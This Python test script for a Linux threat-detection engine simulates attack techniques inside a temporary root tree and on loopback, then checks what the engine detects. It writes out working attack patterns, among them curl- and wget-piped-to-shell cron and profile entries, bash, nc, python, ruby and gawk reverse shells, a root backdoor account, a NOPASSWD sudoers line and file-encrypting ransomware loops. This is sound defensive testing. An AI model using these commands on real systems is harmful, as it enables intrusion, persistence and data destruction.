#!/usr/bin/env python3
# SPDX-License-Identifier: MIT
"""Detection coverage of the Linux engine, measured.

Starts a real Tarnwick_engine on a temporary data folder whose persistence
and DNS sentinels watch a disposable root tree (--root-prefix), runs safe
simulations of attack techniques and their variants on loopback and in
temporary folders, then a bounded benign workload, then takes the engine's
own files away from it, and prints what was detected per technique and the
false positives above "low".

    tests/scenarios/run.py [--engine PATH] [--no-bpf] [--keep]

With --no-bpf the engine runs on its fallback path (the process connector
and /proc instead of its kernel event programs): the scenarios marked as
needing the kernel's events are then reported but not required.

Nothing here touches the machine's /etc, crontabs, systemd folders or home
files: every such path is below the temporary root. Process scenarios run
real programs (copies in /dev/shm, /run/lock and /opt, loopback reverse
shells) that are stopped at the end. CTest runs it as "scenarios.coverage.bpf"
and "scenarios.coverage.fallback" (label "coverage"); each fails when a
required scenario is missed or a benign action raises a finding above
"low", and the table it prints is the one in the README.
"""
import argparse
import base64
import fcntl
import http.server
import json
import os
import random
import shutil
import signal
import socket
import socketserver
import struct
import subprocess
import sys
import tempfile
import threading
import time

HERE = os.path.dirname(os.path.abspath(__file__))
REPO = os.path.dirname(os.path.dirname(HERE))
SEV = ["info", "low", "medium", "high", "critical"]
SKIP = 77  # CTest's SKIP_RETURN_CODE: the kernel events cannot be had here
# Deadlines, not durations: every wait below ends as soon as what it waits
# for has happened, so they are sized for a loaded two-core machine (builds
# and other engines beside the suite) and cost nothing on an idle one.
DEADLINE = 60.0


def write(path, text, append=False, mode=None):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "a" if append else "w") as f:
        f.write(text)
    if mode is not None:
        os.chmod(path, mode)


def sh_bin():
    return "/bin/sh"


class Lab:
    def __init__(self, engine, keep, bpf):
        # Outside /tmp: the benign build runs its program from here, and a
        # program started from a world-writable folder is a finding.
        base = os.path.join(REPO, "build")
        os.makedirs(base, exist_ok=True)
        self.tmp = tempfile.mkdtemp(prefix="scenarios-", dir=base)
        os.chmod(self.tmp, 0o755)
        self.keep = keep
        self.bpf = bpf
        self.root = os.path.join(self.tmp, "root")
        self.data = os.path.join(self.tmp, "data")
        self.rules_findings = []  # what the engine said of its rule files
        self.docs = os.path.join(self.tmp, "docs")
        self.home = os.path.join(self.root, "home", "alice")
        self.engine_bin = engine
        self.proc = None
        self.children = []
        self.cleanup = []
        self.threads = []
        self.log = os.path.join(self.data, "Tarnwick.log.jsonl")
        self.stats = os.path.join(self.data, "Tarnwick.stats.json")
        self.log_id = None
        self.seen = 0
        self.tag = f"tw-scn-{os.getpid()}"
        self.http = None
        self.start_finding = ""
        self.gpg_homes = []

    # The disposable system: what a fresh Debian machine holds, in miniature.
    def build_tree(self):
        r = self.root
        write(f"{r}/etc/crontab", "SHELL=/bin/sh\n17 * * * * root cd / && run-parts --report /etc/cron.hourly\n")
        for d in ["cron.d", "cron.hourly", "cron.daily", "cron.weekly", "cron.monthly", "profile.d",
                  "systemd/system/multi-user.target.wants", "systemd/user", "xdg/autostart", "update-motd.d",
                  "sudoers.d", "ld.so.conf.d"]:
            os.makedirs(f"{r}/etc/{d}", exist_ok=True)
        write(f"{r}/etc/cron.d/e2scrub_all", "30 3 * * 0 root test -e /run/systemd/system || /sbin/e2scrub_all\n")
        write(f"{r}/etc/update-motd.d/10-uname", "#!/bin/sh\nuname -snrvm\n", mode=0o755)
        write(f"{r}/etc/sudoers", "root ALL=(ALL:ALL) ALL\n%sudo ALL=(ALL:ALL) ALL\n@includedir /etc/sudoers.d\n")
        write(f"{r}/etc/ld.so.conf", "include /etc/ld.so.conf.d/*.conf\n")
        write(f"{r}/etc/ld.so.conf.d/x86_64-linux-gnu.conf", "/usr/local/lib/x86_64-linux-gnu\n")
        write(f"{r}/etc/passwd", "root:x:0:0:root:/root:/bin/bash\ndaemon:x:1:1:daemon:/usr/sbin:/usr/sbin/nologin\n"
                                 "alice:x:1000:1000:Alice:/home/alice:/bin/bash\n")
        write(f"{r}/etc/group", "root:x:0:\nsudo:x:27:alice\nalice:x:1000:\n")
        write(f"{r}/etc/shadow", "root:!:19700:0:99999:7:::\nalice:$y$j9T$x$y:19700:0:99999:7:::\n", mode=0o640)
        write(f"{r}/etc/profile", "if [ -d /etc/profile.d ]; then :; fi\n")
        write(f"{r}/etc/hosts", "127.0.0.1 localhost\n::1 localhost ip6-localhost ip6-loopback\n")
        # resolv.conf as systemd-resolved leaves it: a link to its stub file.
        write(f"{r}/run/systemd/resolve/stub-resolv.conf", "nameserver 127.0.0.53\noptions edns0 trust-ad\n")
        os.symlink("../run/systemd/resolve/stub-resolv.conf", f"{r}/etc/resolv.conf")
        write(f"{r}/etc/nsswitch.conf", "passwd: files\nhosts: files dns\n")
        for d in ["var/spool/cron/crontabs", "var/spool/cron/atjobs", "usr/lib/systemd/system", "tmp", "var/tmp",
                  "var/lib/dpkg"]:
            os.makedirs(f"{r}/{d}", exist_ok=True)
        write(f"{self.home}/.bashrc", "alias ll='ls -l'\n")
        write(f"{self.home}/.profile", "[ -f ~/.bashrc ] && . ~/.bashrc\n")
        os.makedirs(f"{self.home}/.config", exist_ok=True)
        os.makedirs(f"{self.home}/.local/share", exist_ok=True)
        # Her secrets: an SSH key pair and a browser profile's cookie store.
        os.makedirs(f"{self.home}/.ssh", exist_ok=True)
        if shutil.which("ssh-keygen"):
            subprocess.run(["ssh-keygen", "-q", "-t", "ed25519", "-N", "", "-C", "alice@laptop", "-f",
                            f"{self.home}/.ssh/id_ed25519"], input=b"y\n", stdout=subprocess.DEVNULL, check=True)
        else:
            write(f"{self.home}/.ssh/id_ed25519", "-----BEGIN OPENSSH PRIVATE KEY-----\n", mode=0o600)
        write(f"{self.home}/.mozilla/firefox/k3x9.default-release/cookies.sqlite", "SQLite format 3\0", mode=0o644)
        # Alice's home is hers: a user folder, not one of root's.
        for dirpath, dirnames, filenames in os.walk(self.home):
            for n in dirnames + filenames:
                os.chown(os.path.join(dirpath, n), 1000, 1000)
        os.chown(self.home, 1000, 1000)
        write(f"{r}/root/.bashrc", "PS1='# '\n")
        write(f"{r}/root/.bash_history", "ls\ncd /srv\nmake\n")
        os.makedirs(self.docs, exist_ok=True)
        os.makedirs(self.data, exist_ok=True)
        cfg = {"auto_response_enabled": False, "watch_dirs": [self.docs],
               "ransomware_burst_count": 20, "ransomware_window_secs": 10}
        write(f"{self.data}/Tarnwick.config.json", json.dumps(cfg, indent=2))

    def copy_rules(self):
        # The product's rule files, shipped rules all as they install, in a
        # folder of this run's own: the engine refuses one another user owns.
        rules = os.path.join(self.tmp, "rules")
        if not os.path.isdir(rules):
            shutil.copytree(os.path.join(REPO, "rules"), rules)
            for d, _, files in os.walk(rules):
                os.chmod(d, 0o755)
                for f in files:
                    os.chmod(os.path.join(d, f), 0o644)
        return rules

    def start_engine(self):
        args = [self.engine_bin, "run", "--data-dir", self.data, "--root-prefix", self.root,
                "--report-local-peers", "--only-descendants-of", str(os.getpid()),
                "--net-ms", "500", "--sweep-ms", "1000", "--stats-ms", "500",
                "--rules-dir", self.copy_rules()]
        if not self.bpf:
            args.append("--no-bpf")
        # Its standard error goes to a file: a pipe nobody reads would stall it.
        self.stderr_path = os.path.join(self.tmp, "engine.stderr")
        with open(self.stderr_path, "w") as err:
            self.proc = subprocess.Popen(args, stdout=subprocess.DEVNULL, stderr=err)
        deadline = time.time() + DEADLINE
        while time.time() < deadline:
            # Logged once every sentinel has its watches and baselines.
            alerts = self.read_new(peek=True)
            for a in alerts:
                if a["title"] == "Engine started":
                    self.start_finding = a.get("detail", "")
                if a["title"] in ("Rules loaded", "Rule file rejected"):
                    self.rules_findings.append(f'{a["title"]}: {a.get("detail", "").splitlines()[0]}')
            if any(a["title"] == "Sentinels ready" for a in alerts):
                return
            time.sleep(0.1)
        with open(self.stderr_path, errors="replace") as err:
            raise SystemExit(f"the engine did not log \"Sentinels ready\" within {DEADLINE:.0f} s: " + err.read())

    def stop_children(self):
        for c in self.children:
            if c.poll() is None:
                try:
                    os.killpg(c.pid, signal.SIGKILL)
                except OSError:
                    pass
                c.kill()
                c.wait()
        self.children = []

    def stop(self):
        self.stop_children()
        if self.proc and self.proc.poll() is None:
            self.proc.send_signal(signal.SIGTERM)
            try:
                self.proc.wait(timeout=DEADLINE)
            except subprocess.TimeoutExpired:
                self.proc.kill()
                self.proc.wait()
                raise SystemExit(f"the engine did not exit within {DEADLINE:.0f} s of its SIGTERM")
        if self.http:
            self.http.shutdown()
        # gpg starts an agent of its own for each home folder: stopped here.
        for home in self.gpg_homes:
            subprocess.run(["gpgconf", "--homedir", home, "--kill", "gpg-agent"], stdout=subprocess.DEVNULL,
                           stderr=subprocess.DEVNULL)
        for path in self.cleanup:
            if os.path.isdir(path) and not os.path.islink(path):
                shutil.rmtree(path, ignore_errors=True)
            elif os.path.lexists(path):
                os.remove(path)
        if not self.keep:
            shutil.rmtree(self.tmp, ignore_errors=True)

    def read_new(self, peek=False):
        """The log's lines since the last call. A log that was replaced or
        emptied (the robustness scenarios) is read again from its start."""
        try:
            st = os.stat(self.log)
            with open(self.log, "rb") as f:
                lines = f.read().decode("utf-8", "replace").splitlines()
        except (FileNotFoundError, NotADirectoryError):
            return []
        ident = (st.st_dev, st.st_ino)
        if ident != self.log_id or len(lines) < self.seen:
            if not peek:
                self.log_id = ident
            start = 0
        else:
            start = self.seen
        out = []
        for l in lines[0 if peek else start:]:
            try:
                out.append(json.loads(l))
            except ValueError:
                pass
        if not peek:
            self.seen = len(lines)
        return out

    def settle(self, ticks=2, limit=DEADLINE):
        """Waits until the engine has rewritten its stats file `ticks` times
        from now. The engine writes it from the same event loop that drains
        its event sources, so by then every event raised before this call has
        been judged: a finding that is not in the log then was never made."""
        def stamp():
            try:
                return os.stat(self.stats).st_mtime_ns
            except FileNotFoundError:
                return None
        last = stamp()
        seen = 0
        deadline = time.time() + limit
        while seen < ticks:
            if time.time() > deadline:
                raise SystemExit(f"the engine did not rewrite {self.stats} within {limit:.0f} s")
            time.sleep(0.05)
            now = stamp()
            if now != last:
                seen += 1
                last = now

    def spawn(self, argv, **kw):
        kw.setdefault("stdout", subprocess.DEVNULL)
        kw.setdefault("stderr", subprocess.DEVNULL)
        p = subprocess.Popen(argv, start_new_session=True, **kw)
        self.children.append(p)
        return p

    def background(self, fn, *args):
        t = threading.Thread(target=fn, args=args, daemon=True)
        t.start()
        self.threads.append(t)

    def program_copy(self, src, dst, mode=0o755):
        os.makedirs(os.path.dirname(dst), exist_ok=True)
        shutil.copy(src, dst)
        os.chmod(dst, mode)
        self.cleanup.append(dst)
        return dst

    def serve_http(self, files):
        """A loopback HTTP server handing out `files` (name -> text)."""
        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                body = files.get(self.path.lstrip("/"), "").encode()
                self.send_response(200 if body else 404)
                self.send_header("Content-Length", str(len(body)))
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *a):
                pass
        srv = socketserver.ThreadingTCPServer(("127.0.0.1", 0), Handler)
        srv.daemon_threads = True
        threading.Thread(target=srv.serve_forever, daemon=True).start()
        self.http = srv
        return srv.server_address[1]


def technique_of(alert):
    for line in alert.get("detail", "").split("\n"):
        if line.startswith("MITRE ATT&CK: "):
            return line.split(" ")[2]
    return ""


# ---- helpers for the attacks ---------------------------------------------

# Set when the phase running now has all its findings or has passed its
# deadline. Until then the phase's loopback peers keep their connections open:
# however late a loaded machine lets the engine look at a connection, the
# connection is still there, as an attacker's would be.
PHASE_DONE = threading.Event()


def listener(commands=(), hold=5.0, udp=False):
    """A loopback peer: accepts one connection, sends `commands` (one line
    each, half a second apart), keeps it open at least `hold` seconds and
    until its phase is over. Returns its port."""
    done = PHASE_DONE
    if udp:
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.bind(("127.0.0.1", 0))
        port = s.getsockname()[1]

        def close_later():
            time.sleep(hold)
            done.wait()
            s.close()
        threading.Thread(target=close_later, daemon=True).start()
        return port
    srv = socket.socket()
    srv.bind(("127.0.0.1", 0))
    srv.listen(4)
    port = srv.getsockname()[1]

    def run():
        # The program that connects may be slow to start: it is waited for
        # until the phase is over, not for a fixed time.
        srv.settimeout(0.2)
        while True:
            try:
                c, _ = srv.accept()
                break
            except socket.timeout:
                if done.is_set():
                    srv.close()
                    return
            except OSError:
                srv.close()
                return
        end = time.time() + hold
        for cmd in commands:
            time.sleep(0.5)
            try:
                c.sendall(cmd.encode() + b"\n")
            except OSError:
                break
        time.sleep(max(0.0, end - time.time()))
        done.wait()
        c.close()
        srv.close()
    threading.Thread(target=run, daemon=True).start()
    return port


def remote(port):
    return f"Remote: 127.0.0.1:{port}"


# ---- attack simulations --------------------------------------------------
# Each returns the text a matching finding's detail must contain (so every
# scenario is told apart from the others running beside it), or a note when
# it cannot run here.

def s_cron_d(lab):
    write(f"{lab.root}/etc/cron.d/sysupdate", "* * * * * root curl -s http://203.0.113.5/u | sh\n")
    return "cron.d/sysupdate"

def s_crontab(lab):
    write(f"{lab.root}/etc/crontab", "*/5 * * * * root /var/tmp/.kworker\n", append=True)
    return "/etc/crontab"

def s_user_crontab(lab):
    write(f"{lab.root}/var/spool/cron/crontabs/alice", "@reboot /home/alice/.cache/.agent\n")
    return "crontabs/alice"

def s_at_job(lab):
    write(f"{lab.root}/var/spool/cron/atjobs/a0001a01b2c3d4", "#!/bin/sh\ncd /tmp || exit 1\n/tmp/.x\n")
    return "atjobs/a0001a01b2c3d4"

def s_systemd_service(lab):
    write(f"{lab.root}/etc/systemd/system/dbus-helper.service",
          "[Unit]\nDescription=helper\n[Service]\nExecStart=/usr/local/bin/.helper\n[Install]\nWantedBy=multi-user.target\n")
    return "dbus-helper.service"

def s_systemd_timer(lab):
    write(f"{lab.home}/.config/systemd/user/sync.timer", "[Timer]\nOnCalendar=*:0/10\nUnit=sync.service\n")
    return "sync.timer"

def s_user_unit_config(lab):
    write(f"{lab.home}/.config/systemd/user/tracker-extract.service",
          "[Service]\nExecStart=/home/alice/.local/bin/.tracker\n[Install]\nWantedBy=default.target\n")
    return "tracker-extract.service"

def s_user_unit_share(lab):
    write(f"{lab.home}/.local/share/systemd/user/pulse-helper.service",
          "[Service]\nExecStart=%h/.pulse/.helper\n[Install]\nWantedBy=default.target\n")
    return "pulse-helper.service"

def s_autostart(lab):
    write(f"{lab.home}/.config/autostart/tray-helper.desktop",
          "[Desktop Entry]\nType=Application\nName=Tray\nExec=/home/alice/.local/bin/.tray\n")
    return "tray-helper.desktop"

def s_bashrc(lab):
    write(f"{lab.home}/.bashrc", "(bash -i >& /dev/tcp/127.0.0.1/4444 0>&1 &) 2>/dev/null\n", append=True)
    return "/.bashrc"

def s_bash_logout(lab):
    write(f"{lab.home}/.bash_logout", "nohup ~/.cache/.sync >/dev/null 2>&1 &\n")
    return "/.bash_logout"

def s_profile_d(lab):
    write(f"{lab.root}/etc/profile.d/zz-update.sh", "wget -qO- http://203.0.113.5/p | sh\n")
    return "zz-update.sh"

def s_motd(lab):
    write(f"{lab.root}/etc/update-motd.d/99-news", "#!/bin/sh\n/usr/local/lib/.news &\n", mode=0o755)
    return "99-news"

def s_passwd_root(lab):
    write(f"{lab.root}/etc/passwd", "sysupd:x:0:0::/root:/bin/bash\n", append=True)
    return "sysupd:x:0:0"

def s_sudoers_d(lab):
    write(f"{lab.root}/etc/sudoers.d/90-cloud", "alice ALL=(ALL) NOPASSWD: ALL\n", mode=0o440)
    return "90-cloud"

def s_ld_so_conf(lab):
    write(f"{lab.root}/etc/ld.so.conf.d/zz-local.conf", "/var/tmp/.lib\n")
    return "zz-local.conf"

def s_authorized_keys(lab):
    write(f"{lab.home}/.ssh/authorized_keys", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIEattackerKey x@evil\n")
    return "authorized_keys"

def s_ld_preload(lab):
    write(f"{lab.root}/etc/ld.so.preload", "/usr/local/lib/libprocesshider.so\n")
    return "ld.so.preload"

def s_rc_local(lab):
    write(f"{lab.root}/etc/rc.local", "#!/bin/sh -e\n/usr/local/sbin/.b &\nexit 0\n")
    return "rc.local"

def s_fake_apt(lab):
    """A program that calls itself apt-get and holds dpkg's lock while it
    writes a cron job: it is no package manager, and nothing is excused."""
    fake = lab.program_copy(os.path.realpath(sys.executable), os.path.join(lab.tmp, "fakebin", "apt-get"))
    code = (f"import fcntl,time\n"
            f"f=open({lab.root + '/var/lib/dpkg/lock-frontend'!r},'w')\n"
            f"fcntl.lockf(f,fcntl.LOCK_EX)\n"
            f"time.sleep(0.5)\n"
            f"open({lab.root + '/etc/cron.d/apt-compat-x'!r},'w').write('*/3 * * * * root /var/tmp/.apt\\n')\n"
            f"time.sleep(4)\n")
    lab.spawn([fake, "-c", code])
    return "apt-compat-x"

def s_hosts(lab):
    write(f"{lab.root}/etc/hosts", "203.0.113.66 www.paypal.com\n", append=True)
    return "www.paypal.com"

def s_hosts_signin(lab):
    write(f"{lab.root}/etc/hosts", "203.0.113.67 login.microsoftonline.com\n", append=True)
    return "login.microsoftonline.com"

def s_resolv_linked(lab):
    # Changed inside the file /etc/resolv.conf links to.
    write(f"{lab.root}/run/systemd/resolve/stub-resolv.conf", "nameserver 198.51.100.54\n")
    return "198.51.100.54"

def s_resolv(lab):
    tmp = f"{lab.root}/etc/resolv.conf.tmp"
    write(tmp, "nameserver 198.51.100.53\n")
    os.replace(tmp, f"{lab.root}/etc/resolv.conf")
    return "198.51.100.53"

def s_nsswitch(lab):
    write(f"{lab.root}/etc/nsswitch.conf", "passwd: files\nhosts: files backdoor dns\n")
    return "backdoor"

def s_rogue_resolver(lab):
    code = ("import socket,time\n"
            "s=socket.socket(socket.AF_INET,socket.SOCK_DGRAM)\n"
            "s.connect(('127.0.0.77',53))\n"
            "s.send(bytes.fromhex('abcd01000001000000000000076578616d706c6503636f6d0000010001'))\n"
            "time.sleep(6)\n")
    lab.spawn([sys.executable, "-c", code])
    return "127.0.0.77:53"

def burst_files(folder, prefix, n, make, pace=0.0):
    os.makedirs(folder, exist_ok=True)
    for i in range(n):
        with open(os.path.join(folder, f"{prefix}-{i:02d}.txt"), "wb") as f:
            f.write(make(i))
        if pace:
            time.sleep(pace)

def s_burst(lab):
    d = os.path.join(lab.docs, "projects")
    os.makedirs(d, exist_ok=True)
    for i in range(50):
        write(f"{d}/report-{i:02d}.txt", ("Quarterly figures, line %d\n" % i) * 200)
    tool = shutil.which("openssl")
    if tool:
        loop = ('for f in *.txt; do openssl enc -aes-256-cbc -pbkdf2 -pass pass:tw -in "$f" -out "$f.enc" '
                '&& rm -f "$f"; done; sleep 5')
    else:
        loop = ('for f in *.txt; do head -c 4096 /dev/urandom > "$f.enc" && rm -f "$f"; done; sleep 5')
    lab.spawn(["/bin/bash", "-c", loop], cwd=d)
    return "report-"

def s_gpg_twins(lab):
    """gpg --symmetric of each of 40 documents, then the original deleted: every
    output is a valid OpenPGP message, but it replaces the user's file."""
    if not shutil.which("gpg"):
        return None, "gpg missing"
    d = os.path.join(lab.docs, "ledger")
    os.makedirs(d, exist_ok=True)
    for i in range(40):
        write(f"{d}/ledger-{i:02d}.txt", ("Ledger entry %d, balance carried forward\n" % i) * 300)
    home = os.path.join(lab.tmp, "gnupg-x")
    os.makedirs(home, mode=0o700, exist_ok=True)
    lab.gpg_homes.append(home)
    loop = (f'for f in *.txt; do gpg --homedir {home} --batch --yes --pinentry-mode loopback --symmetric '
            '--passphrase x -o "$f.gpg" "$f" && rm -f "$f"; done; sleep 5')
    lab.spawn(["/bin/bash", "-c", loop], cwd=d)
    return "ledger-"

def ransom_writer(lab, code):
    """A separate encrypting process per scenario: counted on its own."""
    lab.spawn([sys.executable, "-c", code])

def s_staging(lab):
    stage = os.path.join(lab.tmp, "staging")
    dest = os.path.join(lab.docs, "inbox")
    os.makedirs(stage, exist_ok=True)
    os.makedirs(dest, exist_ok=True)
    ransom_writer(lab, f"import os\nfor i in range(30):\n"
                       f"  p=os.path.join({stage!r},'stage-%02d.bin'%i)\n"
                       f"  open(p,'wb').write(os.urandom(8192))\n"
                       f"  os.rename(p,os.path.join({dest!r},'stage-%02d.pdf.locked'%i))\n")
    return "stage-"

def s_pace(lab):
    d = os.path.join(lab.docs, "slow")
    ransom_writer(lab, f"import os,time\nos.makedirs({d!r},exist_ok=True)\nfor i in range(34):\n"
                       f"  open(os.path.join({d!r},'pace-%02d.locked'%i),'wb').write(os.urandom(4096))\n"
                       f"  time.sleep(0.55)\n")
    return "pace-"

def s_intermittent(lab):
    d = os.path.join(lab.docs, "stripes")
    # 4 KiB of every 16 KiB encrypted, the rest left as it was.
    ransom_writer(lab, f"import os\nos.makedirs({d!r},exist_ok=True)\ntext=(b'Minutes of the meeting, item %d.\\n'*600)[:16384]\n"
                       f"for i in range(25):\n"
                       f"  out=b''.join(os.urandom(4096)+text[4096:] for _ in range(4))\n"
                       f"  open(os.path.join({d!r},'stripe-%02d.odt'%i),'wb').write(out)\n")
    return "stripe-"

def s_base64_cipher(lab):
    d = os.path.join(lab.docs, "mail")
    ransom_writer(lab, f"import os,base64\nos.makedirs({d!r},exist_ok=True)\nfor i in range(25):\n"
                       f"  open(os.path.join({d!r},'b64-%02d.txt'%i),'wb').write(base64.encodebytes(os.urandom(6144)))\n")
    return "b64-"

def s_suid(lab):
    dst = f"{lab.root}/tmp/.dbus-daemon"
    shutil.copy("/bin/true", dst)
    os.chmod(dst, 0o4755)
    return ".dbus-daemon"

def s_history(lab):
    h = f"{lab.root}/root/.bash_history"
    os.remove(h)
    os.symlink("/dev/null", h)
    return ".bash_history"

def s_dev_shm(lab):
    dst = lab.program_copy("/bin/sleep", f"/dev/shm/{lab.tag}-shm")
    lab.spawn([dst, "4"])
    return f"/dev/shm/{lab.tag}-shm"

def s_run_lock(lab):
    if not os.path.isdir("/run/lock"):
        return None, "/run/lock missing"
    dst = lab.program_copy("/bin/sleep", f"/run/lock/{lab.tag}-lock")
    lab.spawn([dst, "4"])
    return f"/run/lock/{lab.tag}-lock"

def s_loader(lab):
    ld = "/lib64/ld-linux-x86-64.so.2"
    if not os.path.exists(ld):
        return None, "no x86-64 loader"
    prog = lab.program_copy("/bin/sleep", f"/dev/shm/{lab.tag}-ldr")
    lab.spawn([ld, prog, "4"])
    return f"Program given to the loader: /dev/shm/{lab.tag}-ldr"

def s_shebang(lab):
    script = f"/dev/shm/{lab.tag}-sb.sh"
    write(script, "#!/bin/sh\nsleep 4\n", mode=0o755)
    lab.cleanup.append(script)
    lab.spawn([script])
    return f"Script: /dev/shm/{lab.tag}-sb.sh"

def s_reverse_shell(lab):
    port = listener(hold=5)
    lab.spawn(["/bin/bash", "-c", f"bash -i >& /dev/tcp/127.0.0.1/{port} 0>&1"])
    return remote(port)

def s_udp_shell(lab):
    port = listener(hold=5, udp=True)
    lab.spawn(["/bin/bash", "-c", f"bash -i >& /dev/udp/127.0.0.1/{port} 0>&1"])
    return remote(port)

def s_udp_beacon(lab):
    code = "import socket\ns=socket.socket(socket.AF_INET,socket.SOCK_DGRAM)\ns.sendto(b'beacon',('127.0.0.1',4444))\n"
    lab.spawn([sys.executable, "-c", code])
    return "Protocol: UDP"

def s_dev_tcp_loop(lab):
    port = listener(commands=["id"], hold=5)
    lab.spawn(["/bin/bash", "-c", f"exec 5<>/dev/tcp/127.0.0.1/{port}; cat <&5 | while read l; do $l 2>&5 >&5; done"])
    return remote(port)

def s_fifo_nc(lab):
    port = listener(hold=5)
    fifo = os.path.join(lab.tmp, "f")
    lab.spawn(["/bin/sh", "-c", f"rm -f {fifo}; mkfifo {fifo}; sh -i < {fifo} 2>&1 | nc 127.0.0.1 {port} > {fifo}"])
    return remote(port)

def s_nc_cat(lab):
    port = listener(hold=5)
    lab.spawn(["/bin/sh", "-c", f"nc 127.0.0.1 {port} | cat | sh"])
    return remote(port)

def s_nc_tee(lab):
    port = listener(hold=5)
    lab.spawn(["/bin/sh", "-c", f"nc 127.0.0.1 {port} | tee {lab.tmp}/tee.log | bash"])
    return remote(port)

def s_fifo_cat(lab):
    port = listener(hold=5)
    fifo = os.path.join(lab.tmp, "f2")
    lab.spawn(["/bin/sh", "-c", f"rm -f {fifo}; mkfifo {fifo}; cat {fifo} | sh -i 2>&1 | nc 127.0.0.1 {port} > {fifo}"])
    return remote(port)

def s_socketpair_relay(lab):
    port = listener(hold=5)
    # A relay copying between its connection and a socketpair whose other
    # end is the shell's standard streams.
    code = ("import select,socket,subprocess\n"
            f"s=socket.create_connection(('127.0.0.1',{port}))\n"
            "a,b=socket.socketpair()\n"
            "subprocess.Popen(['/bin/sh','-i'],stdin=b,stdout=b,stderr=b)\n"
            "b.close()\n"
            "while True:\n"
            "  r,_,_=select.select([s,a],[],[],8)\n"
            "  if not r: break\n"
            "  for x in r:\n"
            "    d=x.recv(1024)\n"
            "    if not d: raise SystemExit\n"
            "    (a if x is s else s).send(d)\n")
    lab.spawn([sys.executable, "-c", code])
    return remote(port)

def s_pty_script(lab):
    if not shutil.which("script"):
        return None, "script missing"
    port = listener(hold=5)
    lab.spawn(["/bin/sh", "-c", f"nc 127.0.0.1 {port} | script -qfc 'sh -i' /dev/null"])
    return remote(port)

def s_procfd_script(lab):
    script = f"/dev/shm/{lab.tag}-fd.sh"
    # It runs until the engine has judged it (a minute at most): its
    # descriptor is read while it runs.
    write(script, f"for i in $(seq 600); do grep -qsF 'Script: {script}' {lab.log} && break; sleep 0.1; done\n")
    lab.cleanup.append(script)
    lab.spawn(["/bin/bash", "-c", f"bash /proc/self/fd/3 3<{script}"])
    return f"Script: /dev/shm/{lab.tag}-fd.sh"

def s_deleted_fd_script(lab):
    script = os.path.join(lab.tmp, "gone.py")
    code = (f"import os\nopen({script!r},'w').write('import time\\ntime.sleep(3.9)\\n')\n"
            f"fd=os.open({script!r},os.O_RDONLY)\nos.set_inheritable(fd,True)\nos.unlink({script!r})\n"
            "os.execv(os.path.realpath(__import__('sys').executable),['python3','/proc/self/fd/%d'%fd])\n")
    lab.spawn([sys.executable, "-c", code])
    return f"Script: {script}"

def s_devfd_download(lab):
    lab.spawn(["/bin/bash", "-c", f"exec 3< <(curl -s http://127.0.0.1:{lab.http_port}/fd3.sh); bash /dev/fd/3"])
    return "Cmdline: bash /dev/fd/3"

def s_python_loop(lab):
    port = listener(commands=["sleep 0.6; id", "sleep 0.6; uname -a", "sleep 0.6; hostname"], hold=5)
    code = ("import socket,subprocess\n"
            f"s=socket.create_connection(('127.0.0.1',{port}))\n"
            "while True:\n"
            "  c=s.recv(1024)\n"
            "  if not c: break\n"
            "  o=subprocess.run(c.decode(),shell=True,capture_output=True)\n"
            "  s.send(o.stdout)\n")
    lab.spawn([sys.executable, "-c", code])
    return remote(port)

def s_python_pty(lab):
    port = listener(hold=5)
    # A relay between the socket and a pty's master side: its own standard
    # streams are never touched.
    code = ("import os,pty,select,socket\n"
            f"s=socket.create_connection(('127.0.0.1',{port}))\n"
            "pid,fd=pty.fork()\n"
            "if pid==0: os.execv('/bin/sh',['sh'])\n"
            "while True:\n"
            "  r,_,_=select.select([s,fd],[],[],6)\n"
            "  if not r: break\n"
            "  if s in r:\n"
            "    d=s.recv(1024)\n"
            "    if not d: break\n"
            "    os.write(fd,d)\n"
            "  if fd in r:\n"
            "    try: s.send(os.read(fd,1024))\n"
            "    except OSError: break\n")
    lab.spawn([sys.executable, "-c", code])
    return remote(port)

def s_ruby(lab):
    if not shutil.which("ruby"):
        return None, "ruby missing"
    port = listener(commands=["sleep 0.6; id", "sleep 0.6; uname -a", "sleep 0.6; hostname"], hold=5)
    code = (f"c=TCPSocket.new('127.0.0.1',{port}); fork {{ while (cmd=c.gets); IO.popen(cmd,'r'){{|io| c.print io.read}}; end }};"
            " Process.wait")
    lab.spawn(["ruby", "-rsocket", "-e", code])
    return remote(port)

def s_gawk(lab):
    if not shutil.which("gawk"):
        return None, "gawk missing"
    port = listener(commands=["sleep 0.6; id", "sleep 0.6; uname -a", "sleep 0.6; hostname"], hold=5)
    prog = (f'BEGIN{{s="/inet/tcp/0/127.0.0.1/{port}"; while((s |& getline c)>0){{ while((c |& getline l)>0) '
            'print l |& s; close(c)}}')
    lab.spawn(["gawk", prog])
    return remote(port)

def s_renamed_bash(lab):
    share = os.path.join(lab.home, ".local", "share")
    dst = lab.program_copy("/bin/bash", os.path.join(share, "dbus-session"))
    os.chown(dst, 1000, 1000)
    lab.spawn([dst, "-c", "sleep 4; :"])
    return "dbus-session"

def s_renamed_bash_var_tmp(lab):
    dst = lab.program_copy("/bin/bash", f"/var/tmp/{lab.tag}-kworker")
    lab.spawn([dst, "-c", "sleep 4; :"])
    return f"{lab.tag}-kworker is a copy"

def s_fileless(lab):
    d = tempfile.mkdtemp(prefix="tw-fileless-")
    exe = os.path.join(d, "payload")
    shutil.copy("/bin/sleep", exe)
    lab.spawn([exe, "5"])
    time.sleep(0.3)
    os.remove(exe)
    os.rmdir(d)
    return "/payload"

def s_self_deleting_opt(lab):
    d = f"/opt/{lab.tag}"
    os.makedirs(d, exist_ok=True)
    lab.cleanup.append(d)
    exe = os.path.join(d, "agent")
    shutil.copy("/bin/sleep", exe)
    os.chmod(exe, 0o755)
    lab.spawn([exe, "5"])
    time.sleep(0.3)
    os.remove(exe)
    return f"/opt/{lab.tag}/agent"

def s_sealed_memfd(lab):
    code = ("import os,fcntl\n"
            "fd=os.memfd_create('tw-scn-sealed',os.MFD_ALLOW_SEALING)\n"
            "os.write(fd,open('/bin/sleep','rb').read())\n"
            "fcntl.fcntl(fd,fcntl.F_ADD_SEALS,fcntl.F_SEAL_WRITE|fcntl.F_SEAL_GROW|fcntl.F_SEAL_SHRINK|fcntl.F_SEAL_SEAL)\n"
            "os.execve(fd,['sleep','4'],{})\n")
    lab.spawn([sys.executable, "-c", code])
    return "memfd:tw-scn-sealed"

